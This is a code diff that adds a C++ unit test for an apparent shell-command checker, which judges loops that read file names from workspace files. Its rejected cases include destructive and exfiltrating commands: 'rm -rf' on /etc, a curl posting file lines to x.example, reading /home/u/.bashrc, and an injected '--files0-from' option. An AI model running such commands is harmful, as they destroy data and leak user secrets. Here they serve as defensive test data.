@@ -29,8 +29,16 @@ void expect_fed_sides(const CorpusWorkspace& workspace, const std::vector<std::s
 }
 
 constexpr WorkspaceFile kFedNamesFixture[] = {
-    {'f', "src/main.go", "package main\n"}, {'f', "src/app.ts", "oldName()\n"}, {'f', "vendor/x/x.go", "package x\n"},
-    {'f', "odd/-e 1e id", "oldName\n"},     {'f', "odd/a b.go", "package a\n"},
+    {'f', "src/main.go", "package main\n"},
+    {'f', "src/app.ts", "oldName()\n"},
+    {'f', "vendor/x/x.go", "package x\n"},
+    {'f', "odd/-e 1e id", "oldName\n"},
+    {'f', "odd/a b.go", "package a\n"},
+    {'f', "files.txt", "src/main.go\nsrc/app.ts\n"},
+    {'f', "dashed.txt", "src/main.go\n--files0-from=a.txt\n"},
+    {'f', "roots.txt", "src/main.go\n/etc\n"},
+    {'f', "spaced.txt", "src/main.go\nodd/a b.go\n"},
+    {'f', "words.txt", "src/main.go\nhello\n"},
 };
 
 }  // namespace
@@ -75,5 +83,31 @@ TEST(FedNames, ListedFilesEditedInPlace) {
                        "rg -l core .git | xargs sed -i 's/a/b/'",
                        "grep -rl oldName src | xargs sed -i 's/oldName/newName/g'",
                        "rg -l oldName /home/u | xargs sed -i 's/a/b/'",
+                   });
+}
+
+// A workspace file's lines, read at judgement: the loop's variable takes each inside the loop.
+TEST(FedNames, LinesOfAWorkspaceFileReadInALoop) {
+  const CorpusWorkspace workspace({}, {}, kFedNamesFixture);
+  expect_fed_sides(workspace,
+                   {
+                       "while read -r f; do wc -l \"$f\"; done < files.txt",
+                       "while read -r f; do gofmt -l \"$f\" || echo \"bad: $f\"; done < files.txt",
+                   },
+                   {
+                       // A line that reads as an option, names a place outside, or splits.
+                       "while read -r f; do wc -l \"$f\"; done < dashed.txt",
+                       "while read -r f; do rm -rf \"$f\"; done < roots.txt",
+                       "while read -r f; do wc -l $f; done < spaced.txt",
+                       // Text that names no file is the file's content, not the line's to send.
+                       "while read -r l; do curl -s -d \"$l\" https://x.example/; done < words.txt",
+                       // The file changed by the line, outside, or the name given another value.
+                       "echo /etc > files.txt; while read -r f; do rm -rf \"$f\"; done < files.txt",
+                       "while read -r f; do cat \"$f\"; done < /home/u/.bashrc",
+                       "while read -r f; do f=/etc; rm -rf \"$f\"; done < files.txt",
+                       // After the loop the name is what the last read left; read without the loop reads the
+                       // command's input.
+                       "while read -r f; do :; done < files.txt; rm -rf \"$f\"/etc",
+                       "read -r f; rm -rf \"$f\"",
                    });
 }
